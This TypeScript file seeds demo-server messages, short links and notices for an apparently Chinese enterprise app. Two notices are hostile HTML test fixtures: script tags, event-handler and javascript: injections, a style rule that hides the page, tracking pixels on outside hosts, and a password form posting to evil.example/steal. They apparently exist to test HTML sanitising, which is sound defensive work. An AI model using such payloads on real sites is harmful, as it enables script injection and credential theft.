// Seeded system messages, notices and short links of the demo server. Dates are relative to
// the moment a member's data is first asked for; "{origin}" in a message becomes the address
// the app reached the server at, so its links lead back to this server.

export interface DemoSystemMessage {
  id: number
  title: string
  content: string
  createdAt: string
  isRead: boolean
}

export interface DemoNotice {
  id: number
  title: string
  content: string
  publishedAt?: string
  createdAt?: string
}

const pad = (n: number) => String(n).padStart(2, '0')

/** "YYYY-MM-DD HH:mm:ss" in local time, `minutesAgo` before `now`. */
export function stamp(now: number, minutesAgo: number): string {
  const d = new Date(now - minutesAgo * 60000)
  return `${d.getFullYear()}-${pad(d.getMonth() + 1)}-${pad(d.getDate())} ${pad(d.getHours())}:${pad(d.getMinutes())}:${pad(d.getSeconds())}`
}

/** Short links of the server: code → where it leads. */
export const SHORT_LINKS: Readonly<Record<string, string>> = {
  Nt2024: '/features/notice/pages/list',
  Todo7: '/app/pages/task-todo',
  Help1: 'https://help.quorvel.example/mobile',
}

const LEADS: ReadonlyArray<[string, string]> = [
  ['审批提醒', '您有一条待审批的报销单，请及时处理。'],
  ['系统维护通知', '系统将于本周六 22:00 至 24:00 进行维护，届时部分功能不可用。'],
  ['密码即将过期', '您的登录密码将在 7 天后过期，请尽快修改。'],
  ['会议邀请', '您被邀请参加「季度经营分析会」，请准时参加。'],
  ['流程已通过', '您提交的「差旅费报销」已审批通过。'],
  ['流程被驳回', '您提交的「采购申请」被驳回，请查看审批意见后重新提交。'],
  ['知识库更新', '「新员工入职指南」已更新到最新版本。'],
  ['盘点任务', '仓库 A 的月度盘点任务已下发，请在月底前完成。'],
]

export function seedSystemMessages(now: number): DemoSystemMessage[] {
  const special: Array<Omit<DemoSystemMessage, 'id' | 'createdAt'>> = [
    {
      title: '公告已发布',
      content: '新的公司公告已发布，点击查看：{origin}/s/Nt2024。如有疑问请联系行政部。',
      isRead: false,
    },
    {
      title: '待办汇总',
      content: '您今天还有待办任务未处理，前往处理：{origin}/go?target=%2Fapp%2Fpages%2Ftask-todo&from=msg',
      isRead: false,
    },
    {
      title: '移动端使用指南',
      content:
        '帮助文档：https://help.quorvel.example/mobile/guide ，也可在 App 内打开 quorvel://open?path=%2Ffeatures%2Fnotice%2Fpages%2Flist 查看公告。',
      isRead: true,
    },
  ]
  const out: DemoSystemMessage[] = special.map((m, i) => ({ ...m, id: 9001 + i, createdAt: stamp(now, 5 + i * 7) }))
  for (let i = 0; i < 42; i++) {
    const [title, content] = LEADS[i % LEADS.length]
    out.push({
      id: 1000 + i,
      title: `${title}${i >= LEADS.length ? ` #${i + 1}` : ''}`,
      content,
      // about one in three is unread, the newest more often
      isRead: i % 3 !== 0 && i > 2,
      createdAt: stamp(now, 60 + i * 311),
    })
  }
  return out
}

const HOSTILE_NOTICES: ReadonlyArray<Omit<DemoNotice, 'id'>> = [
  {
    title: '关于端午节放假安排的通知',
    content:
      '<h2 onclick="alert(\'x\')">放假安排</h2><p>各部门：根据国家规定，端午节放假 3 天。</p>' +
      '<script>document.title = "hacked"; window.__noticeScriptRan = true</script>' +
      '<p><img src="x" onerror="window.__noticeScriptRan = true">请各部门提前做好工作安排。</p>' +
      '<p><a href="javascript:window.__noticeScriptRan = true">点击领取福利</a></p>' +
      '<iframe src="javascript:window.__noticeScriptRan = true"></iframe>' +
      '<style>body { display: none !important }</style>',
  },
  {
    title: '信息安全提醒',
    content:
      '<p onmouseover="window.__noticeScriptRan = true">请勿点击来历不明的链接。</p>' +
      '<svg onload="window.__noticeScriptRan = true"><circle r="4"></circle><image href="https://media.outside.example/shield.png" width="8" height="8"></image></svg>' +
      // pictures on outside hosts: fetching them at once would tell those hosts who read the notice
      '<p><img src="https://track.outside.example/pixel.gif?u=notice-502" alt="安全海报"></p>' +
      '<video controls poster="https://media.outside.example/poster.jpg" src="https://media.outside.example/clip.mp4"></video>' +
      '<form action="https://evil.example/steal"><input name="pwd" placeholder="输入密码"></form>' +
      '<ul><li>定期修改密码</li><li>开启双重验证</li></ul>',
  },
]

const NOTICE_TITLES = [
  '年度体检安排',
  '办公区搬迁通知',
  '新版报销制度上线',
  '季度优秀员工评选',
  '食堂菜单调整',
  '消防演练通知',
  '团建活动报名',
  '系统升级说明',
]

export function seedNotices(now: number): DemoNotice[] {
  const out: DemoNotice[] = HOSTILE_NOTICES.map((n, i) => ({ ...n, id: 501 + i, publishedAt: stamp(now, 30 + i * 90) }))
  // a notice with no date at all
  out.push({ id: 503, title: '无日期的通知', content: '<p>这条通知没有发布时间。</p>' })
  for (let i = 0; i < 24; i++) {
    const title =
      NOTICE_TITLES[i % NOTICE_TITLES.length] +
      (i >= NOTICE_TITLES.length ? `（第 ${Math.floor(i / NOTICE_TITLES.length) + 1} 期）` : '')
    const when = stamp(now, 1440 * (i + 1))
    out.push({
      id: 600 + i,
      title,
      content: `<p>${title}：详情如下。</p><ol><li>时间：见通知</li><li>地点：总部大楼</li></ol><p><strong>请相互转告。</strong></p>`,
      ...(i % 2 ? { createdAt: when } : { publishedAt: when }),
    })
  }
  return out
}
